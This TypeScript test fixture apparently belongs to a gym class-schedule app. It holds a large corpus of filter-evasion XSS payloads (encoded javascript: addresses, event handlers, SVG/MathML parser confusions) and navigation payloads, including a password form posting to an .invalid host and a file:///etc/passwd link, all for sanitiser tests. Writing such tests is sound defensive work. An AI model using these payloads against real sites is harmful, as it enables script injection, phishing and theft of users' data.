/**
 * Script-injection payloads for the tests of every place where the app shows the
 * server's HTML. They follow the well-known public filter-evasion lists: script
 * tags, event-handler attributes, `javascript:`, `vbscript:` and `data:` addresses,
 * SVG and MathML, malformed and nested tags, encoded variants and parser
 * confusions. Each would, if it ran, call `alert` or the page's tripwire
 * `__xss(name)`; the tests replace both and fail when either is called. Addresses
 * of outside hosts use the reserved `.invalid` domain, so nothing leaves the machine.
 */

export interface XssPayload {
  /** Short name, unique in the corpus (used in class titles and test output). */
  name: string;
  html: string;
}

/**
 * The document inside DATA_HTML. Its tripwire call reports "data-html" and not a payload name,
 * because the a-data-html, object-data-html and forged-link-mark-data entries share it; a hit
 * tells which document ran, not which entry carried it.
 */
const SCRIPT = '<script>__xss("data-html")</script>';
/**
 * Base64 keeps the script's angle brackets and double quotes out of the address, so it fits inside
 * a double-quoted attribute without ending it, and a search of the outer markup for a script tag
 * finds nothing. btoa accepts only characters up to code 255 and throws on others; since this runs
 * while the module loads, a character beyond that in SCRIPT would break every importer.
 */
const DATA_HTML = `data:text/html;base64,${btoa(SCRIPT)}`;
/**
 * The SVG holds two triggers, an onload handler and a script element, and both report "data-svg",
 * so either one running is enough for a hit. The xmlns is required because the image is parsed as
 * a document of its own, where a bare svg element would not count as SVG. The handler uses single
 * quotes inside its double-quoted attribute. Three entries embed this address: img-data-svg,
 * embed-data-svg, and svg-use-data, which appends "#x" to point at a fragment.
 */
const DATA_SVG = `data:image/svg+xml;base64,${btoa(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="__xss(\'data-svg\')"><script>__xss("data-svg")</script></svg>',
)}`;

/** "javascript:alert(1)" with every character written as a decimal entity, optionally zero-padded, optionally without ";". */
function decimalEntities(text: string, pad: number, semicolon: boolean): string {
  // With pad 7 and no semicolon, "a" has code 97 and becomes "&#0000097"; with pad 0 and a
  // semicolon, "j" has code 106 and becomes "&#106;", since padStart never shortens. Without
  // semicolons the "&" of the next reference ends the digits, and the last one is ended by the
  // quote or ">" that the caller puts behind it. A digit placed directly after the result would be
  // read as part of that last code. Only the first UTF-16 unit of each character is used, which is
  // enough for the ASCII texts passed here.
  return [...text]
    .map((char) => `&#${String(char.charCodeAt(0)).padStart(pad, '0')}${semicolon ? ';' : ''}`)
    .join('');
}

/**
 * Hexadecimal counterpart of decimalEntities, without padding and with the semicolon fixed. The
 * semicolon matters more here, because letters from a to f placed behind an open reference would
 * be read as further digits. An HTML parser decodes such references in attribute values before the
 * address is used, so a filter that searches the raw text for "javascript:" misses what the
 * browser ends up with.
 */
function hexEntities(text: string): string {
  // toString(16) gives lower-case digits: "j" is 106 and becomes "&#x6a;", ":" is 58 and becomes
  // "&#x3a;".
  return [...text].map((char) => `&#x${char.charCodeAt(0).toString(16)};`).join('');
}

/**
 * Source text for the four entries that encode a whole address: img-js-decimal,
 * img-js-decimal-padded, img-js-hex and a-js-hex. It has to stay ASCII for both encoders, and it
 * holds no spaces or quotes, so the plain form would also fit an unquoted attribute.
 */
const JS = 'javascript:alert(1)';

export const XSS_PAYLOADS: readonly XssPayload[] = [
  // Script elements
  { name: 'script', html: '<script>__xss("script")</script>' },
  { name: 'script-src', html: '<script src="https://xss.invalid/x.js"></script>' },
  { name: 'script-slash-attr', html: '<SCRIPT/XSS SRC="https://xss.invalid/x.js"></SCRIPT>' },
  { name: 'script-double-open', html: '<<SCRIPT>__xss("double-open");//<</SCRIPT>' },
  { name: 'script-nested', html: '<scr<script>ipt>__xss("nested")</scr</script>ipt>' },
  { name: 'script-after-title', html: '</TITLE><SCRIPT>__xss("title")</SCRIPT>' },
  { name: 'script-quote-breakout', html: '<IMG """><SCRIPT>__xss("quotes")</SCRIPT>">' },
  { name: 'attr-breakout', html: '"><script>__xss("breakout")</script><p title="' },
  { name: 'comment-breakout', html: '\'--><script>__xss("comment")</script>' },
  { name: 'cdata', html: '<![CDATA[><script>__xss("cdata")</script>]]>' },
  { name: 'template-script', html: '<template><script>__xss("template")</script></template><p>x</p>' },
  { name: 'unclosed-script-src', html: '<SCRIPT SRC=https://xss.invalid/x.js?< B >' },

  // Event-handler attributes (several fire without any user action)
  { name: 'img-onerror', html: '<img src=x onerror=__xss("img-onerror")>' },
  { name: 'img-onerror-mixed-case', html: '<IMG SRC=x oNeRrOr=alert(1)>' },
  { name: 'img-slashes', html: '<img/src="x"/onerror=__xss("slashes")>' },
  { name: 'img-onerror-entities', html: `<img src=x onerror="${decimalEntities('alert(1)', 7, false)}">` },
  { name: 'img-onerror-paren-entities', html: '<img src=x onerror=alert&lpar;1&rpar;>' },
  { name: 'img-src-eval', html: '<img src=x:alert(alt) onerror=eval(src) alt=0>' },
  { name: 'img-unicode-escape', html: '<img src=x onerror=\\u0061lert(1)>' },
  { name: 'img-onmouseover', html: '<IMG SRC=# onmouseover="__xss(\'mouseover\')">' },
  { name: 'a-onmouseover', html: '<a onmouseover="__xss(\'a-mouseover\')">xxs link</a>' },
  { name: 'a-onclick', html: '<a href="#" onclick="__xss(\'onclick\')">klik</a>' },
  { name: 'body-onload-junk', html: '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=__xss("body")>' },
  { name: 'body-onpageshow', html: '<body onpageshow=__xss("pageshow")>' },
  { name: 'svg-onload', html: '<svg/onload=__xss("svg-onload")>' },
  { name: 'svg-animate-onbegin', html: '<svg><animate onbegin=__xss("onbegin") attributeName=x dur=1s>' },
  {
    name: 'details-ontoggle',
    html: '<details open ontoggle=__xss("ontoggle")><summary>x</summary></details>',
  },
  { name: 'input-autofocus', html: '<input autofocus onfocus=__xss("autofocus")>' },
  { name: 'select-autofocus', html: '<select autofocus onfocus=__xss("select")><option>x</option></select>' },
  { name: 'textarea-autofocus', html: '<textarea autofocus onfocus=__xss("textarea")></textarea>' },
  { name: 'video-source-onerror', html: '<video><source onerror="__xss(\'video\')"></video>' },
  { name: 'audio-onerror', html: '<audio src=x onerror=__xss("audio")></audio>' },
  { name: 'marquee-onstart', html: '<marquee onstart=__xss("marquee")>XSS</marquee>' },
  { name: 'isindex', html: '<isindex type=image src=1 onerror=__xss("isindex")>' },
  { name: 'custom-onfocusin', html: '<xss id=x tabindex=1 onfocusin=__xss("focusin")>x</xss>' },
  {
    name: 'handler-entities',
    html: '<a href="#" onmouseover=&#97&#108&#101&#114&#116&#40&#49&#41>entities</a>',
  },

  // javascript:, vbscript: and data: addresses
  { name: 'img-js', html: `<IMG SRC="javascript:alert('XSS');">` },
  { name: 'img-js-unquoted', html: "<IMG SRC=javascript:alert('XSS')>" },
  { name: 'img-js-case', html: "<IMG SRC=JaVaScRiPt:alert('XSS')>" },
  { name: 'img-js-backticks', html: '<IMG SRC=`javascript:alert("XSS")`>' },
  { name: 'img-js-fromcharcode', html: '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>' },
  { name: 'img-js-decimal', html: `<IMG SRC=${decimalEntities(JS, 0, true)}>` },
  { name: 'img-js-decimal-padded', html: `<IMG SRC=${decimalEntities(JS, 7, false)}>` },
  { name: 'img-js-hex', html: `<IMG SRC=${hexEntities(JS)}>` },
  { name: 'img-js-tab', html: '<IMG SRC="jav\tascript:alert(1);">' },
  { name: 'img-js-encoded-tab', html: '<IMG SRC="jav&#x09;ascript:alert(1);">' },
  { name: 'img-js-encoded-newline', html: '<IMG SRC="jav&#x0A;ascript:alert(1);">' },
  { name: 'img-js-encoded-return', html: '<IMG SRC="jav&#x0D;ascript:alert(1);">' },
  { name: 'img-js-null', html: '<IMG SRC=java\u0000script:alert(1)>' },
  { name: 'img-js-leading-controls', html: '<IMG SRC=" &#14;  javascript:alert(1);">' },
  { name: 'img-dynsrc', html: '<IMG DYNSRC="javascript:alert(\'XSS\')">' },
  { name: 'img-lowsrc', html: '<IMG LOWSRC="javascript:alert(\'XSS\')">' },
  { name: 'input-image-js', html: `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">` },
  { name: 'body-background-js', html: '<BODY BACKGROUND="javascript:alert(1)">' },
  {
    name: 'table-background-js',
    html: '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  },
  { name: 'a-js', html: '<a href="javascript:alert(1)">link</a>' },
  { name: 'a-js-case', html: '<a href="JaVaScRiPt:alert(1)">link</a>' },
  { name: 'a-js-single-quotes', html: "<a href='javascript:alert(1)'>link</a>" },
  { name: 'a-js-unquoted', html: '<a href=javascript:alert(1)>link</a>' },
  { name: 'a-js-leading-space', html: '<a href=" javascript:alert(1)">link</a>' },
  { name: 'a-js-tab', html: '<a href="jav&#x09;ascript:alert(1)">link</a>' },
  { name: 'a-js-entity-j', html: '<a href="&#x6A;avascript:alert(1)">link</a>' },
  { name: 'a-js-colon-entity', html: '<a href="javascript&colon;alert(1)">link</a>' },
  { name: 'a-js-hex', html: `<a href="${hexEntities(JS)}">link</a>` },
  { name: 'a-vbscript', html: '<a href="vbscript:msgbox(1)">link</a>' },
  { name: 'a-data-html', html: `<a href="${DATA_HTML}">link</a>` },
  { name: 'img-data-svg', html: `<img src="${DATA_SVG}" alt="svg">` },
  {
    name: 'form-action-js',
    html: '<form action="javascript:alert(1)"><input type="submit" value="x"></form>',
  },
  {
    name: 'button-formaction-js',
    html: '<form id="f1"></form><button form="f1" formaction="javascript:alert(1)">x</button>',
  },
  {
    name: 'area-js',
    html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>',
  },

  // SVG and MathML
  { name: 'svg-script', html: '<svg><script>__xss("svg-script")</script></svg>' },
  {
    name: 'svg-xlink-js',
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  },
  {
    name: 'svg-animate-href',
    html: '<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=20 y=20>x</text></a></svg>',
  },
  { name: 'svg-set-handler', html: '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>' },
  { name: 'svg-use-data', html: `<svg><use href="${DATA_SVG}#x"/></svg>` },
  { name: 'svg-style-img', html: '<svg><style><img src=x onerror=__xss("svg-style")></style></svg>' },
  {
    name: 'svg-foreignobject',
    html: '<svg><foreignObject><iframe srcdoc="<script>__xss(1)</script>"></iframe></foreignObject></svg>',
  },
  {
    name: 'math-mglyph-style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=__xss("mglyph")>',
  },
  {
    name: 'form-math-confusion',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss("form-math")>',
  },
  { name: 'math-href', html: '<math href="javascript:alert(1)">CLICKME</math>' },

  // Embedding and document-level elements
  { name: 'iframe-js', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'iframe-srcdoc', html: '<iframe srcdoc="<script>__xss(\'srcdoc\')</script>"></iframe>' },
  { name: 'iframe-unclosed', html: '<iframe src=https://xss.invalid/x.html <' },
  { name: 'object-data-html', html: `<object data="${DATA_HTML}"></object>` },
  {
    name: 'object-scriptlet',
    html: '<object type="text/x-scriptlet" data="https://xss.invalid/x.html"></object>',
  },
  { name: 'embed-data-svg', html: `<embed src="${DATA_SVG}" type="image/svg+xml">` },
  { name: 'meta-refresh-js', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'base-href-js', html: '<base href="javascript:alert(1)//"><a href="x">relative</a>' },
  { name: 'link-stylesheet-js', html: '<link rel="stylesheet" href="javascript:alert(1)">' },

  // Styles
  {
    name: 'style-list-image-js',
    html: '<STYLE>li {list-style-image: url("javascript:alert(1)");}</STYLE><UL><LI>XSS</LI></UL>',
  },
  { name: 'style-import-js', html: "<style>@import 'javascript:alert(1)';</style>" },
  { name: 'style-attr-url-js', html: '<div style="background-image: url(javascript:alert(1))">x</div>' },
  { name: 'style-expression', html: '<IMG STYLE="xss:expr/*XSS*/ession(alert(1))">' },
  {
    name: 'style-escaped-url',
    html: '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028\\0031\\0029\'\\0029">x</DIV>',
  },

  // Parser confusion
  {
    name: 'noscript-title',
    html: '<noscript><p title="</noscript><img src=x onerror=__xss(\'noscript\')>"></p></noscript>',
  },
  { name: 'comment-in-attr', html: '<!--<img src="--><img src=x onerror=__xss("comment-attr")//">' },
  { name: 'unclosed-img-js', html: '<IMG SRC="javascript:alert(1)"' },
  { name: 'textarea-breakout', html: '<textarea></textarea><img src=x onerror=__xss("textarea-breakout")>' },
  { name: 'title-breakout', html: '<title><img src=x onerror=__xss("title-breakout")></title>' },
  // A handler hidden in what looks like a quoted attribute, where the element's text ends first
  {
    name: 'textarea-quoted-breakout',
    html: '<textarea><img title="</textarea><img src=x onerror=__xss(\'textarea-quoted\')>"></textarea>',
  },
  {
    name: 'title-quoted-breakout',
    html: '<title><img title="</title><img src=x onerror=__xss(\'title-quoted\')>"></title>',
  },
  {
    name: 'svg-style-quoted-breakout',
    html: '<svg></p><style><a id="</style><img src=x onerror=__xss(\'svg-style-quoted\')>">',
  },
  { name: 'nameless-quote', html: '<img ="x onerror=__xss(\'nameless-quote\') src=x">' },
  { name: 'comment-abrupt', html: '<!--><img src=x onerror=__xss("comment-abrupt")>-->' },
  { name: 'style-comment', html: '<style><!--</style><img src=x onerror=__xss("style-comment")>-->' },

  // The app's own link and glossary marks, forged by the server
  {
    name: 'forged-link-mark-js',
    html: '<span data-vlr-link="javascript:alert(1)" role="link" tabindex="0">app link</span>',
  },
  {
    name: 'forged-link-mark-data',
    html: `<span data-vlr-link="${DATA_HTML}" data-vlr-outside="true">app link</span>`,
  },
  {
    name: 'double-link-js',
    html: '<a href="javascript:alert(1)" data-vlr-link="javascript:alert(1)">double</a>',
  },
];

/** An ordinary description with a safe link: it must still open through the app. */
export const SAFE_LINK_ADDRESS = 'https://www.example.com/lesrooster';
/**
 * Counterweight to the payloads: a filter that simply dropped every link would pass the injection
 * tests and fail on this text. The address is inserted from SAFE_LINK_ADDRESS, so a test can
 * compare the opened address with the same constant. It goes into a double-quoted attribute
 * without escaping, so it must not contain a double quote. The class route places this text after
 * all of XSS_PAYLOADS and before NAVIGATION_PAYLOADS, so its slot in the week moves when the first
 * list grows.
 */
export const SAFE_LINK_HTML = `<p>Lees meer over deze les op <a href="${SAFE_LINK_ADDRESS}">onze website</a>.</p>`;

/**
 * Server texts that run no script but would, shown as they are, move the app's window to another
 * site, ask for a password on the gym's behalf, restyle the whole app or load pictures from an
 * outside host (which then learns who reads the text). Outside hosts use the reserved `.invalid`
 * domain; the tests answer them themselves.
 */
export const NAVIGATION_PAYLOADS: readonly XssPayload[] = [
  { name: 'link-outside', html: '<a href="https://elders.invalid/weg">buiten</a>' },
  { name: 'link-protocol-relative', html: '<a href="//elders.invalid/relatief">relatief</a>' },
  { name: 'link-backslash', html: '<a href="/\\elders.invalid/schuin">schuin</a>' },
  {
    name: 'link-target-top',
    html: '<a href="https://elders.invalid/top" target="_top">bovenste venster</a>',
  },
  { name: 'link-file', html: '<a href="file:///etc/passwd">bestand</a>' },
  {
    name: 'link-svg',
    html: '<svg width="60" height="20"><a href="https://elders.invalid/svg"><text y="15">svg</text></a></svg>',
  },
  {
    name: 'form-password',
    html: '<form action="https://elders.invalid/inloggen" method="post"><input name="pw" type="password" value="geheim"><button type="submit">Verstuur</button></form>',
  },
  { name: 'form-button-formaction', html: '<button formaction="https://elders.invalid/knop">knop</button>' },
  { name: 'style-element', html: '<style>ion-app { display: none !important }</style>stijl' },
  {
    name: 'style-attribute-overlay',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: red">overlay</div>',
  },
  { name: 'image-outside', html: '<img src="https://elders.invalid/pixel.gif" alt="pixel">' },
  { name: 'image-protocol-relative', html: '<img src="//elders.invalid/pixel2.gif" alt="pixel2">' },
  { name: 'meta-refresh', html: '<meta http-equiv="refresh" content="0;url=https://elders.invalid/meta">' },
];
